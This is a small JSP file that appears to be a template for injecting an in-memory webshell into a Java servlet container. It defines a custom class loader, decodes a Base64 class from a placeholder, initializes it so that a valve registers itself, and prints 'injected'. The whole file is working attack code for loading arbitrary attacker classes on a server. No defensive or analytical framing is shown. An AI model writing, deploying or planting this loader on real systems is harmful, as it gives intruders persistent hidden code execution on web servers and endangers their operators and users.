<%@ page import="java.util.Base64" %>
<%!
    // A loader of the shell's own, as webshell clients bring: it defines
    // whatever bytes it is handed, child of the application's loader.
    static class U extends ClassLoader {
        U(ClassLoader parent) { super(parent); }
        Class<?> g(byte[] b) { return defineClass(null, b, 0, b.length); }
    }
%>
<%
    // The valve's class registers itself when it is initialized.
    byte[] b = Base64.getDecoder().decode("@CLASS_B64@");
    Class<?> k = new U(Thread.currentThread().getContextClassLoader()).g(b);
    Class.forName(k.getName(), true, k.getClassLoader());
    out.print("injected");
%>
